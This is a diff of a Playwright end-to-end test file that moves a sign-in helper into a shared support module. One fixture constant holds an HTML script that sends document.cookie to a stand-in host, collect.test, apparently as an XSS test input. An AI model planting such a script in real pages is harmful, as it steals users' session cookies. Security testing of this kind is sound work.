@@ -4,20 +4,11 @@
 import { readFileSync } from 'node:fs';
 import { deflateSync } from 'node:zlib';
 import { expect, test, type Page } from '@playwright/test';
-import { openApp, passSplash } from './support/app';
 import { createAccount, requests, type TestAccount } from './support/gateway';
+import { signIn } from './support/wallet';
 
 const AVATAR_FIXTURE = 'e2e/fixtures/profile_avatar.png';
 const PAGE = '<html><body><script>fetch("https://collect.test/?" + document.cookie)</script></body></html>';
-
-async function signIn(page: Page, account: TestAccount) {
-  await openApp(page);
-  await passSplash(page);
-  await page.getByTestId('sign-in-email').locator('input').fill(account.email);
-  await page.getByTestId('sign-in-password').locator('input').fill(account.password);
-  await page.getByTestId('sign-in-submit').click();
-  await expect(page.getByTestId('HomeScreen')).toBeVisible();
-}
 
 async function openEditProfile(page: Page) {
   await page.getByTestId('home-menu').click();
